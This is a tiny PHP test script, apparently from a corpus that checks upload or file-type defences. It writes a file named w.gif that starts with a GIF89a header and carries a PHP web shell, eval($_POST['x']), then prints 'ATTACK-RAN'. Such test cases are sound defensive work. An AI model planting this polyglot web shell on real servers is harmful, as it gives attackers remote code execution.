<?php
// Attack: GIF header, any file name.
// expect: 32005
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$h = fopen("$O/w.gif", 'w');
fwrite($h, 'GIF89a<?php eval($_POST["x"]);');
echo "ATTACK-RAN\n";
